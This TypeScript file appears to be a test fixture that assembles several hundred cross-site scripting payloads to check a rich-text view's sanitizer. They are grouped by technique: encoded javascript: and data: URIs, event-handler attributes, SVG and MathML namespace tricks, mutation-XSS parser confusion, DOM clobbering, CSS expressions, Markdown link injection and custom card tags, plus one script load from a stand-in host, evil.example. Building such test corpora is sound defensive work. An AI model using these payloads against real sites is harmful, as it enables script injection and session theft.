/**
 * Hostile rich text for the security tests of the rich-text view: each entry tries to run
 * `alert`, `confirm`, `prompt` or `print`. Written here, grouped by the trick they use.
 */

const CALLS = ['alert(1)', 'confirm(1)', 'prompt(1)', 'print()']
const call = (i: number) => CALLS[i % CALLS.length]

const SCRIPT_ADDRESSES = [
  'javascript:alert(1)',
  'JaVaScRiPt:confirm(1)',
  ' javascript:prompt(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  'java&#x09;script:alert(1)',
  '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)',
  '&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;print()',
  '&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)',
  'javascript&colon;alert(1)',
  'jav&#x0D;ascript:alert(1)',
  '\u0001javascript:alert(1)',
  'javascript://%0aalert(1)',
  'vbscript:msgbox(1)',
  'VBScript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'data:image/svg+xml,<svg onload=alert(1)>',
  'DATA:text/html,<script>confirm(1)</script>',
  'livescript:alert(1)',
]

const EVENT_HANDLERS = [
  'onerror',
  'onload',
  'onclick',
  'onmouseover',
  'onfocus',
  'onpointerenter',
  'ontoggle',
  'onanimationstart',
  'ontransitionend',
  'onbegin',
  'onpageshow',
  'onwheel',
  'onscroll',
  'ONERROR',
  'OnLoad',
]

const HANDLER_HOSTS = [
  (h: string, c: string) => `<img src=x ${h}="${c}">`,
  (h: string, c: string) => `<svg ${h}=${c}>`,
  (h: string, c: string) => `<body ${h}=${c}>`,
  (h: string, c: string) => `<details open ${h}=${c}><summary>x</summary></details>`,
  (h: string, c: string) => `<input autofocus ${h}=${c}>`,
  (h: string, c: string) => `<video><source ${h}=${c}></video>`,
  (h: string, c: string) => `<div style="animation:spin 1s" ${h}=${c}>x</div>`,
]

const handlerPayloads = EVENT_HANDLERS.flatMap((h, i) =>
  HANDLER_HOSTS.map((host, j) => host(h, call(i + j))),
)

const ADDRESS_HOSTS = [
  (a: string) => `<a href="${a}">点我</a>`,
  (a: string) => `<iframe src="${a}"></iframe>`,
  (a: string) => `<form action="${a}"><button>提交</button></form>`,
  (a: string) => `<button formaction="${a}">提交</button>`,
  (a: string) => `<object data="${a}"></object>`,
  (a: string) => `<embed src="${a}">`,
  (a: string) => `<img src="${a}">`,
  (a: string) => `<svg><a xlink:href="${a}"><text x="10" y="20">点</text></a></svg>`,
  (a: string) => `<math><mi xlink:href="${a}">点</mi></math>`,
  (a: string) => `<card url="${a}" title="卡片" thumb="${a}"></card>`,
]

const addressPayloads = SCRIPT_ADDRESSES.flatMap((a, i) =>
  ADDRESS_HOSTS.filter((_, j) => (i + j) % 2 === 0 || j === 0).map((host) => host(a)),
)

const TAG_PAYLOADS = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<script>/*</script><script>confirm(1)//*/</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="data:text/html,<script>alert(1)</script>">',
  '<base href="javascript:alert(1)//"><a href="x">x</a>',
  '<link rel="import" href="data:text/html,<script>alert(1)</script>">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<form><button formaction="javascript:alert(1)">x</button></form>',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<frameset onload=alert(1)>',
  '<applet code="javascript:confirm(1)"></applet>',
  '<template><script>alert(1)</script></template>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<textarea></textarea><img src=x onerror=prompt(1)>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<audio src=x onerror=confirm(1)>',
  '<keygen autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)>',
  '<object type="text/x-scriptlet" data="x.sct"></object>',
  '<div id="x" tabindex="1" onfocusin="alert(1)" autofocus>x</div>',
]

const NAMESPACE_PAYLOADS = [
  '<svg><script>alert(1)</script></svg>',
  '<svg><script href="data:,alert(1)"/></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName="onload" to="alert(1)"/></svg>',
  '<svg><a><animate attributeName=href values=javascript:alert(1) /><text x=20 y=20>点</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)></svg>#x"/></svg>',
  '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<math><mi//xlink:href="data:x,<script>alert(1)</script>">',
  '<math href="javascript:alert(1)">点</math>',
  '<math><maction actiontype="statusline#" xlink:href="javascript:alert(1)">点</maction></math>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></math>',
  '<svg><desc><img src=x onerror=confirm(1)></desc></svg>',
]

const MUTATION_PAYLOADS = [
  '<noscript><img src=x onerror=alert(1)></noscript>',
  '<p><svg><style>*{}</style><img src=x onerror=alert(1)></svg></p>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>',
  '<svg><p><style><img src=x onerror=alert(1)>',
  '<table><caption><svg><style><img src=x onerror=alert(1)></style></svg></caption></table>',
  '<a href="&#x26;#x6A;avascript:alert(1)">x</a>',
  '<img src="x` `<script>alert(1)</script>"` `>',
  '<listing>&lt;img src=x onerror=alert(1)&gt;</listing>',
  '<style><style/><img src=x onerror=alert(1)>',
  '<iframe><textarea></iframe><img src=x onerror=alert(1)></textarea>',
  '<div><!--</div><img src=x onerror=alert(1)>-->',
  '<!--><img src=x onerror=alert(1)>-->',
  '<title><img src=x onerror=alert(1)></title>',
  '<select><template><style><img src=x onerror=alert(1)></style></template></select>',
  '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>',
  '<img """><script>alert(1)</script>">',
  '<a href=javas&#99;ript:alert(1)>x</a>',
  '<div a="\u2028" b="<img src=x onerror=alert(1)>">x</div>',
  '<plaintext><img src=x onerror=alert(1)>',
]

const CLOBBERING_PAYLOADS = [
  '<img name="cookie"><form id="location"></form>',
  '<a id="defaultView" href="javascript:alert(1)">x</a>',
  '<form name="body"><input name="innerHTML"></form>',
  '<img name="getElementById">',
  '<a id="__velkariE2E" href="cid:x">x</a><a id="__velkariE2E" name="api" href="x">x</a>',
  '<form id="x"><input id="attributes"></form>',
  '<img id="app" src="x">',
  '<a id="CONFIG" name="CONFIG" href="javascript:alert(1)">x</a>',
  '<embed name="createElement">',
  '<object id="implementation"></object>',
]

const STYLE_PAYLOADS = [
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="width:expression(alert(1))">x</div>',
  '<div style="behavior:url(x.htc)">x</div>',
  '<div style="-moz-binding:url(x.xml#xss)">x</div>',
  '<style>@import "javascript:alert(1)";</style>',
  '<style>body{display:none}</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red"><a href="javascript:alert(1)">全屏</a></div>',
  '<div style="background-image:url(&#1;javascript:alert(1))">x</div>',
  '<link rel=stylesheet href="data:text/css,body{background:red}">',
  '<div style="x:\\65 xpression(alert(1))">x</div>',
]

const MARKDOWN_PAYLOADS = [
  '[点我](javascript:alert(1))',
  '[点我](JAVASCRIPT:confirm(1))',
  '[点我](vbscript:alert(1))',
  '[点我](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)',
  '[点我](javascript&#58;alert(1))',
  '[点我](<javascript:alert(1)>)',
  '[点我][r]\n\n[r]: javascript:prompt(1)',
  '![图](javascript:alert(1))',
  '![图](x" onerror="alert(1))',
  '![图](data:image/svg+xml,<svg onload=alert(1)>)',
  '<javascript:alert(1)>',
  '<vbscript:alert(1)>',
  '<data:text/html,<script>alert(1)</script>>',
  'www.example.com/"onmouseover="alert(1)',
  '[a](https://example.com "title\\" onmouseover=\\"alert(1)")',
  '# 标题 <img src=x onerror=alert(1)>',
  '> 引用 <svg onload=confirm(1)>',
  '- 列表 <iframe src=javascript:alert(1)></iframe>',
  '```\n</code></pre><img src=x onerror=alert(1)>\n```',
  '`<script>alert(1)</script>`',
  '| a | b |\n| - | - |\n| <img src=x onerror=alert(1)> | 2 |',
  '[![图](x)](javascript:print())',
  '**粗体<script>alert(1)</script>**',
  '[点我](java\nscript:alert(1))',
  '<a href="javascript:alert(1)">原始HTML链接</a>',
]

const CARD_PAYLOADS = [
  '<card url="javascript:alert(1)" title="卡片"></card>',
  '<card url="vbscript:alert(1)" title="卡片" />',
  '<card url="data:text/html,<script>alert(1)</script>" title="卡片"></card>',
  '<card thumb="javascript:alert(1)" title="卡片"></card>',
  '<card thumb="x" onerror="alert(1)" title="卡片"></card>',
  '<card title="<img src=x onerror=alert(1)>" content="<script>alert(1)</script>"></card>',
  '<card content="甲<br><img src=x onerror=alert(1)>"></card>',
  '<card variant="tabs" data=\'[{"label":"<img src=x onerror=alert(1)>","content":"<script>alert(1)</script>"}]\'></card>',
  '<card variant="steps" data=\'[{"title":"<svg onload=alert(1)>","desc":"x<br><iframe src=javascript:alert(1)>"}]\'></card>',
  '<card onclick="alert(1)" title="卡片"></card>',
  '<card title="卡片" showicon="true" url="JaVaScRiPt:alert(1)"></card>',
  '<card><script>alert(1)</script></card>',
]

const SPECIAL_LINK_PAYLOADS = [
  '<a href="Copy" data-content="javascript:alert(1)">复制</a>',
  '<a href="Copy" onclick="alert(1)">复制</a>',
  '<a href="Copyjavascript:alert(1)">复制</a>',
  '<a href="AiAgent1" onmouseover="alert(1)">AI</a>',
  '<a href="AiAgentjavascript:alert(1)">AI</a>',
  '<a href="AiAgent" data-content="<img src=x onerror=alert(1)>">AI</a>',
  '<a href="#x" onclick="alert(1)">锚点</a>',
  '[复制](Copy "<img src=x onerror=alert(1)>")',
  '[AI](AiAgent12)',
  '<a href="Copy" data-content="&lt;script&gt;alert(1)&lt;/script&gt;">复制</a>',
]

/** Every hostile entry, in a fixed order. */
export const HOSTILE_RICH_TEXT: readonly string[] = [
  ...handlerPayloads,
  ...addressPayloads,
  ...TAG_PAYLOADS,
  ...NAMESPACE_PAYLOADS,
  ...MUTATION_PAYLOADS,
  ...CLOBBERING_PAYLOADS,
  ...STYLE_PAYLOADS,
  ...MARKDOWN_PAYLOADS,
  ...CARD_PAYLOADS,
  ...SPECIAL_LINK_PAYLOADS,
]
